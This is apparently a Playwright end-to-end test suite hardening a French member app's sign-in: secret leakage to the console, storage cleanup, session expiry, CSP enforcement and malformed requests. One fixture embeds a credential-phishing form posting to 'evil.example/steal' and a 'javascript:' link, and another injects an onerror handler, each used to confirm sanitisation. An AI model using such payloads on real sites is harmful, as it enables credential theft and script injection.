import { Page, request as httpRequest } from '@playwright/test';
import { expect, expectAccessible, seedStorage, test } from './support/fixtures';

const backendUrl = `http://localhost:${process.env['FAKE_BACKEND_PORT'] || 4310}`;
const form = (page: Page) => page.locator('app-tasko-auth');

/** What the demo member's data and a refused reply carry; none of it may reach the console. */
const SECRETS = {
  token: 'fake-session-token',
  refusedToken: 'tok-refused-7f3a9c',
  password: 'Varonde-2026!',
  socialSecurityNumber: '2850775123456',
  phone: '0601020304',
  email: 'jeanne.durand@example.fr',
};

async function signIn(page: Page, password = SECRETS.password, remember = false): Promise<void> {
  await page.goto('/auth/login');
  await expect(form(page).getByRole('img', { name: 'Code de vérification à recopier' })).toBeVisible();
  await form(page).getByRole('textbox', { name: 'Identifiant' }).fill('12345678');
  await form(page).getByRole('textbox', { name: 'Mot de passe' }).fill(password);
  await form(page).getByRole('textbox', { name: 'Saisir le code de vérification' }).fill('K7M3Q');
  if (remember)
    await form(page)
      .getByRole('switch', { name: /Mémoriser mon identifiant/ })
      .click();
  await form(page).getByRole('button', { name: 'CONNEXION' }).click();
}

function stored(page: Page): Promise<Record<string, string | null>> {
  return page.evaluate(() =>
    Object.fromEntries(Object.keys(localStorage).map((key) => [key, localStorage.getItem(key)])),
  );
}

function seedSession(page: Page): Promise<void> {
  return seedStorage(page, {
    token: 'tok-e2e',
    tokenExp: Date.now() + 3_600_000,
    user: JSON.stringify({ loginUsername: '12345678', numero: '12345678', nom: 'Durand', prenom: 'Jeanne' }),
  });
}

/** The session's end moved into the past, as if the hour had gone by. */
function expireSession(page: Page): Promise<void> {
  return page.evaluate(() =>
    localStorage.setItem('CapacitorStorage.tokenExp', JSON.stringify(Date.now() - 1)),
  );
}

test.describe('sign-in road hardening', () => {
  test('the console shows no token, password, social security number, phone or e-mail', async ({
    page,
    backend,
  }) => {
    const lines: string[] = [];
    page.on('console', (message) => lines.push(message.text()));
    page.on('pageerror', (error) => lines.push(String(error)));
    await backend.override({
      method: 'POST',
      path: '/user/TASKO/login',
      times: 1,
      body: {
        success: false,
        token: SECRETS.refusedToken,
        phone: SECRETS.phone,
        socialSecurityNumber: SECRETS.socialSecurityNumber,
        ADH_EMAIL: SECRETS.email,
      },
    });
    await backend.override({
      method: 'GET',
      path: '/datas/QUILVOR/accessServices',
      status: 500,
      body: { error: 'server.error', token: SECRETS.token, ADH_EMAIL: SECRETS.email, phone: SECRETS.phone },
    });

    await signIn(page);
    await expect(page.locator('ion-toast')).toContainText('Une erreur inconnue est survenue');
    await form(page).getByRole('textbox', { name: 'Saisir le code de vérification' }).fill('K7M3Q');
    await form(page).getByRole('button', { name: 'CONNEXION' }).click();
    await expect(page).toHaveURL(/\/nav\/accueil/);
    await expect.poll(() => lines.some((line) => line.startsWith('Request failed (500'))).toBe(true);

    const output = lines.join('\n');
    for (const [what, value] of Object.entries(SECRETS)) expect(output, what).not.toContain(value);
    // The browser build keeps the password nowhere in the page's storage either.
    expect(JSON.stringify(await stored(page))).not.toContain(SECRETS.password);
  });

  test.describe('what stays on a shared computer', () => {
    async function signOut(page: Page): Promise<Record<string, string | null>> {
      await page.locator('ion-menu-button').first().click();
      await page.getByRole('button', { name: 'Déconnexion' }).click();
      await expect(page).toHaveURL(/\/auth\/login\?logout=1$/);
      return stored(page);
    }

    test('sign-out without a remembered identifier leaves no token and nothing of the member', async ({
      page,
    }) => {
      await signIn(page);
      await expect(page).toHaveURL(/\/nav\/accueil/);
      const during = await stored(page);
      expect(during['CapacitorStorage.loginResponse']).toContain('12345678');
      expect(during['CapacitorStorage.loginResponse']).not.toContain(SECRETS.token);

      const after = JSON.stringify(await signOut(page));
      for (const value of [SECRETS.token, '12345678', 'Durand', SECRETS.email, SECRETS.phone]) {
        expect(after).not.toContain(value);
      }
    });

    test('sign-out with "Mémoriser mon identifiant" keeps the identifier only', async ({ page }) => {
      await signIn(page, SECRETS.password, true);
      await expect(page).toHaveURL(/\/nav\/accueil/);
      const after = await signOut(page);
      expect(JSON.parse(JSON.parse(after['CapacitorStorage.user']!))).toEqual({
        loginUsername: '12345678',
        login: '12345678',
      });
      expect(after['CapacitorStorage.loginResponse']).toBeUndefined();
      await expect(form(page).getByRole('textbox', { name: 'Identifiant' })).toHaveValue('12345678');
    });

    test('an ended session leaves nothing behind at start-up, whatever the first address', async ({
      page,
    }) => {
      await seedStorage(page, {
        token: 'tok-e2e',
        tokenExp: Date.now() - 1,
        user: JSON.stringify({ loginUsername: '12345678', numero: '12345678', nom: 'Durand' }),
        loginResponse: { ADH_NUM: '12345678', ADH_EMAIL: SECRETS.email },
        joiningProfil: { me: { socialSecurityNumber: SECRETS.socialSecurityNumber } },
      });
      await page.goto('/auth/login');
      await expect(form(page).getByRole('textbox', { name: 'Identifiant' })).toBeVisible();
      const after = JSON.stringify(await stored(page));
      for (const value of ['tok-e2e', '12345678', SECRETS.email, SECRETS.socialSecurityNumber]) {
        expect(after).not.toContain(value);
      }
    });

    test('cancelling the one-time code leaves no sign-in reply', async ({ page }) => {
      await page.goto('/auth/login');
      await expect(form(page).getByRole('img', { name: 'Code de vérification à recopier' })).toBeVisible();
      await form(page).getByRole('textbox', { name: 'Identifiant' }).fill('87654321');
      await form(page).getByRole('textbox', { name: 'Mot de passe' }).fill(SECRETS.password);
      await form(page).getByRole('textbox', { name: 'Saisir le code de vérification' }).fill('K7M3Q');
      await form(page).getByRole('button', { name: 'CONNEXION' }).click();
      const notice = page.locator('ion-alert');
      await notice.getByRole('button', { name: 'OK' }).click();
      const modal = page.locator('ion-modal app-double-authentication-modal');
      await expect(modal.getByText(/Votre code de sécurité a été envoyé par SMS/)).toBeVisible();
      const during = await stored(page);
      expect(during['CapacitorStorage.loginResponse']).toBeUndefined();
      expect(during['CapacitorStorage.token']).toBeUndefined();

      await modal.getByRole('button', { name: 'Annuler' }).click();
      await expect(modal).toHaveCount(0);
      await expect(page).toHaveURL(/\/auth\/login/);
      const after = await stored(page);
      expect(after['CapacitorStorage.loginResponse']).toBeUndefined();
      expect(after['CapacitorStorage.token']).toBeUndefined();
    });
  });

  test('a success reply without a token is a failed sign-in', async ({ page, backend }) => {
    await backend.override({
      method: 'POST',
      path: '/user/TASKO/login',
      body: { success: true, ADH_NUM: '12345678', ADH_IDENTIFIANT: '12345678' },
    });
    await signIn(page);
    await expect(page.locator('ion-toast')).toContainText('Une erreur inconnue est survenue');
    await expect(page).toHaveURL(/\/auth\/login$/);
    expect((await stored(page))['CapacitorStorage.token']).toBeUndefined();
  });

  test('a news reply draws no form, field or script link, and its web link opens outside', async ({
    page,
    backend,
  }) => {
    await backend.override({ method: 'GET', path: '/openDatas/getAPIMaintenance/KTW', body: { up: false } });
    await backend.override({
      method: 'GET',
      path: '/news/getNews/KTW/0',
      body: [
        {
          NWS_ID: 41,
          NWS_TYPE: 'anonymous',
          NWS_TITRE: 'Vérifiez votre compte',
          NWS_MESSAGE:
            '<p>Reconnectez-vous ici :</p><form action="https://evil.example/steal" method="post">' +
            '<input name="login" placeholder="Identifiant"><input type="password" name="pw">' +
            '<button type="submit">Valider</button></form>' +
            '<a href="javascript:alert(1)">piège</a> <a href="https://www.example.org/aide">aide</a>',
          NWS_FULLSCREEN: 0,
        },
      ],
    });
    await page.goto('/auth/login');
    const message = page.locator('ion-modal app-news-entry-modal .news-message');
    await expect(message).toContainText('Reconnectez-vous ici');
    await expect(message.locator('form, input, button, textarea, select, iframe')).toHaveCount(0);
    await expect(message.locator('a[href^="javascript:"]')).toHaveCount(0);
    await expect(message.getByRole('link', { name: 'aide' })).toHaveAttribute(
      'href',
      'https://www.example.org/aide',
    );
    expect(await message.innerHTML()).not.toContain('evil.example');

    // The partner site is answered here: nothing leaves the machine.
    await page.context().route('https://www.example.org/**', (route) => route.fulfill({ body: 'aide' }));
    const popup = page.waitForEvent('popup');
    await message.getByRole('link', { name: 'aide' }).click();
    expect((await popup).url()).toBe('https://www.example.org/aide');
    await expect(page).toHaveURL(/\/auth\/login$/);
  });

  test.describe('an ended session', () => {
    test.beforeEach(({ page }) => seedSession(page));

    test('signs out on the next move inside "nav"', async ({ page }) => {
      await page.goto('/nav/accueil');
      await expect(page.getByRole('tab', { name: 'Accueil' })).toBeVisible();
      await expireSession(page);
      await page.getByRole('tab', { name: 'Remboursement' }).click();
      await expect(page).toHaveURL(/\/auth\/login\?logout=3$/);
    });

    test('signs out when the tab shows again', async ({ page }) => {
      await page.goto('/nav/accueil');
      await expect(page.getByRole('tab', { name: 'Accueil' })).toBeVisible();
      await expireSession(page);
      await page.evaluate(() => document.dispatchEvent(new Event('visibilitychange')));
      await expect(page).toHaveURL(/\/auth\/login\?logout=3$/);
    });
  });

  test.describe('with the site data blocked', () => {
    test.beforeEach(async ({ page }) => {
      await page.addInitScript(() =>
        Object.defineProperty(window, 'localStorage', {
          get() {
            throw new DOMException('The operation is insecure.', 'SecurityError');
          },
        }),
      );
    });

    for (const address of ['/auth/login', '/nav/contrat']) {
      test(`"${address}" shows the sign-in form, and the failure is logged once`, async ({ page }) => {
        const failures: string[] = [];
        page.on(
          'console',
          (m) => m.text().startsWith('Device storage unavailable') && failures.push(m.text()),
        );
        await page.goto(address);
        await expect(page).toHaveURL(/\/auth\/login/);
        await expect(form(page).getByRole('textbox', { name: 'Identifiant' })).toBeVisible();
        await expect(form(page).getByRole('button', { name: 'CONNEXION' })).toBeVisible();
        expect(failures).toHaveLength(1);
        await expectAccessible(page);
      });
    }
  });

  test("the registration link's token and password leave the address", async ({ page }) => {
    await page.goto('/auth/login?mode=register-4&token=rst-9d2e&password=Tmp-4821&utm=mail');
    await expect(form(page).getByRole('textbox', { name: 'Confirmez le mot de passe' })).toBeVisible();
    const address = new URL(page.url());
    expect(address.pathname).toBe('/auth/login');
    expect([...address.searchParams.keys()].sort()).toEqual(['mode', 'utm']);
    expect(await page.evaluate(() => location.href)).not.toMatch(/rst-9d2e|Tmp-4821/);
  });

  test('the page runs under a content security policy that refuses what it does not name', async ({
    page,
    policyRefusals,
  }) => {
    const response = await page.goto('/auth/login');
    const html = await response!.text();
    const policies = [...html.matchAll(/http-equiv="Content-Security-Policy" content="([^"]+)"/g)].map(
      (m) => m[1],
    );
    const policy = policies.join(';');
    expect(policy).toMatch(/script-src 'strict-dynamic' 'sha256-/);
    expect(policy).not.toContain('unsafe-eval');
    expect(policy).toContain("object-src 'none'");
    expect(policy).toContain("base-uri 'self'");
    expect(policy).toContain("form-action 'self'");
    expect(policy).toMatch(/connect-src 'self' /);
    for (const directive of [
      "default-src 'self'",
      "img-src 'self' data: blob: ",
      "frame-src 'self' blob: https://",
      "style-src 'self' 'unsafe-inline'",
      "worker-src 'self' blob:",
    ]) {
      expect(policy).toContain(directive);
    }
    expect(policy).not.toMatch(/frame-src[^;]* http:/);
    expect(response!.headers()['content-security-policy']).toBe("frame-ancestors 'none'");
    await expect(form(page).getByRole('textbox', { name: 'Identifiant' })).toBeVisible();

    // Injected markup runs no inline handler, and a request to another origin is refused.
    const outcome = await page.evaluate(async (foreign) => {
      const host = document.createElement('div');
      host.innerHTML = '<img src="/assets/none.png" onerror="window.__injected = true">';
      document.body.append(host);
      await new Promise((resolve) => host.querySelector('img')!.addEventListener('error', resolve));
      const fetched = await fetch(`${foreign}/health`).then(
        () => 'sent',
        () => 'refused',
      );
      const picture = document.createElement('img');
      picture.src = `${foreign}/pixel.png`;
      document.body.append(picture);
      const frame = document.createElement('iframe');
      frame.src = `${foreign}/page`;
      document.body.append(frame);
      return { injected: (window as { __injected?: boolean }).__injected === true, fetched };
    }, backendUrl);
    expect(outcome).toEqual({ injected: false, fetched: 'refused' });
    // Each refusal reaches the console twice (the browser's line and the page's event), the frame's
    // last: wait for all four, then for the list to settle, before emptying it.
    const directives = ['script-src', 'connect-src', 'img-src', 'frame-src'];
    await expect
      .poll(() => directives.filter((directive) => !policyRefusals.join('\n').includes(directive)))
      .toEqual([]);
    let seen = -1;
    await expect
      .poll(
        () => {
          const settled = seen === policyRefusals.length;
          seen = policyRefusals.length;
          return settled;
        },
        { intervals: [500] },
      )
      .toBe(true);
    policyRefusals.length = 0;
  });

  test('both servers answer 400 to a malformed address or control body, and go on', async ({ baseURL }) => {
    const client = await httpRequest.newContext();
    try {
      for (const [address, status] of [
        [`${baseURL}/nav/%E0%A4%A`, 400],
        [`${baseURL}/auth/login`, 200],
        [`${backendUrl}/datas/TASKO/card/%E0%A4%A`, 400],
        [`${backendUrl}/health`, 200],
      ] as const) {
        expect((await client.get(address)).status(), address).toBe(status);
      }
      const control = await client.post(`${backendUrl}/__overrides`, {
        headers: { 'Content-Type': 'application/json' },
        data: Buffer.from('{ not json'),
      });
      expect(control.status()).toBe(400);
      expect((await client.get(`${backendUrl}/health`)).status()).toBe(200);
    } finally {
      await client.dispose();
    }
  });
});
